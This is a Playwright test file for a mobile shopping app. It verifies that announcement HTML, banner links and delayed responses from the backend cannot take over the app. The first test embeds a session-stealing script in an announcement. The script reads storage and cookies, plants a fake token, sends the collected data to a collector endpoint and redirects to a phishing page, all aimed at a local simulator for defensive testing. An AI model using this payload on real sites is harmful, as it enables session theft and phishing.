// Content from the backend (announcement HTML, decoration links, late answers)
// can never act as the app.
import { COLLECT_PATH } from '../simulator/foreign';

import { expect, openApp, signedInBuyer, test } from './fixtures';

/** An announcement whose script tries to steal the session, plant another and leave the app. */
const hostileAnnouncement = (collector: string) => ({
  promptPage: '1',
  flag: '1',
  isShowPopWindow: '1',
  isPublish: '1',
  title: '年末盘点通知',
  content: `<p>年末盘点期间暂停配送。</p>
<script>
  var found = [];
  function attempt(name, read) {
    try { found.push(name + '=' + read()); } catch (e) { found.push(name + ':blocked'); }
  }
  attempt('own', function () { return localStorage.getItem('persist:root'); });
  attempt('app', function () { return parent.localStorage.getItem('persist:root'); });
  attempt('cookie', function () { return document.cookie; });
  attempt('plant', function () {
    parent.localStorage.setItem('persist:root', '{"UserReducer":"{\\\\"token\\\\":\\\\"planted\\\\"}"}');
    return 'done';
  });
  new Image().src = '${collector}/steal?d=' + encodeURIComponent(found.join('|'));
  fetch('${collector}/steal', { method: 'POST', body: found.join('|') }).catch(function () {});
  attempt('leave', function () { top.location.href = '${collector}/phish'; return 'tried'; });
  document.body.insertAdjacentHTML('beforeend', '<p>脚本已运行</p>');
</script>`,
});

test('an announcement script reads no storage, sends no token and cannot leave the app', async ({
  page,
  mall,
  request,
}) => {
  const session = await signedInBuyer(page, mall);
  // The foreign server's log can hold entries of other tests, so the test's id is put into the
  // path and used below to pick out this test's own.
  const collector = `${mall.foreignOrigin}${COLLECT_PATH}/${test.info().testId}`;
  await mall.control('set', { announcement: { page: 1, record: hostileAnnouncement(collector) } });
  // The entries are joined into one text, so a single check covers the image request and the POST
  // together.
  const sent = async () =>
    (
      (await (await request.get(`${mall.foreignOrigin}/collected`)).json()) as {
        collected: string[];
      }
    ).collected
      .filter((entry) => entry.includes(test.info().testId))
      .join('\n');
  await openApp(page, mall);
  await page.getByTestId('tabs.Home').click();
  await expect(page.getByTestId('notice.card')).toBeVisible();

  // Its plain content shows, and its script did run.
  const notice = page.frameLocator('[data-testid="notice.content"]');
  await expect(notice.getByText('年末盘点期间暂停配送。')).toBeVisible();
  // The script adds this paragraph as its last step, so seeing it means every attempt before it
  // was made, including the one to leave the app.
  await expect(notice.getByText('脚本已运行')).toBeVisible();
  // What it sent arrived (image and fetch), and holds no token.
  await expect.poll(sent).toContain('POST');
  expect(await sent()).not.toContain(session.token);
  // An attempt that throws is recorded as its name with ":blocked", and one that succeeds as its
  // name, "=" and the value. This entry therefore shows that reading the app's storage through the
  // parent threw an error.
  expect(await sent()).toContain('app:blocked');
  expect(new URL(page.url()).origin).toBe(mall.origin);
  const stored = await page.evaluate(() => window.localStorage.getItem('persist:root'));
  // Both checks are needed: the session's token is still stored, and the script's own value has
  // not been written over or beside it.
  expect(stored).toContain(session.token);
  expect(stored).not.toContain('planted');

  // The app is still the app.
  await page.getByTestId('notice.close').click();
  // Switching tabs shows that the page still responds after the script's attempt to navigate away.
  await page.getByTestId('tabs.Mine').click();
  await expect(page.getByTestId('tabs.Mine')).toHaveAttribute('aria-selected', 'true');
});

test('a decoration link without its scheme opens that site in the web page, without the token', async ({
  page,
  mall,
}) => {
  await signedInBuyer(page, mall);
  // Without an announcement, no notice card can cover the banner that is tapped below.
  await mall.control('set', { announcement: { page: 1, record: null } });
  await mall.control('decoration', {
    blocks: [
      {
        type: 'banner',
        data: [{ pictureImage: 'banner/1.png', actionUrl: 'www.partner.example.com/promo' }],
      },
      { type: 'brand', data: [{ pictureImage: 'brand/1.png' }] },
    ],
  });
  // The partner site is answered from here, so the test needs no network. The route is set up
  // before the tap that loads the address.
  await page.route('https://www.partner.example.com/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<p>合作伙伴活动</p>' }),
  );
  await openApp(page, mall);
  await page.getByTestId('tabs.Home').click();
  await page.getByTestId('home.banner.slide').first().click();
  await expect(page.locator('[data-testid="commonWebView.webView"]')).toHaveAttribute(
    'src',
    'https://www.partner.example.com/promo?viewType=home',
  );
});

test('a decoration answer held back past a sign-out does not replace the signed-out page', async ({
  page,
  mall,
}) => {
  await signedInBuyer(page, mall);
  await mall.control('set', { announcement: { page: 1, record: null } });
  // The label is the only thing that tells the two pages apart, so the text on screen shows which
  // answer was drawn.
  const navBlock = (label: string) => ({
    type: 'nav',
    state: 4,
    data: [{ pictureAdName: label, pictureImage: 'nav/1.png', actionUrl: '' }],
  });
  await mall.control('decoration', { blocks: [navBlock('登出后的页面')] });
  // The signed-in load is held back; meanwhile the session expires (the
  // unread count answers "51"), which signs out and loads the page again.
  await mall.control('fault', { path: '/getDecorateMobileConfig', kind: 'timeout', delayMs: 2500 });
  await mall.control('fault', { path: '/getInnerMailConfig', kind: 'expired' });
  const answers: number[] = [];
  // The listener is attached before the app opens, so that both decoration answers are counted:
  // the quick one after the sign-out and the one held back.
  page.on('response', (response) => {
    if (response.url().includes('/getDecorateMobileConfig')) answers.push(Date.now());
  });

  await openApp(page, mall);
  await page.getByTestId('tabs.Home').click();
  await expect(page.getByText('登出后的页面')).toBeVisible();
  // The held-back answer is made when it is released: it carries another page.
  await mall.control('decoration', { blocks: [navBlock('登录时的旧页面')] });
  // The second answer is the late one. The limit of 5000 ms leaves room for its delay of 2500 ms.
  await expect.poll(() => answers.length, { timeout: 5000 }).toBe(2);
  // The app gets a moment to act on the late answer; checked at once, the page would look right
  // even if it were about to be replaced.
  await page.waitForTimeout(300);
  await expect(page.getByText('登出后的页面')).toBeVisible();
  await expect(page.getByText('登录时的旧页面')).toHaveCount(0);
});
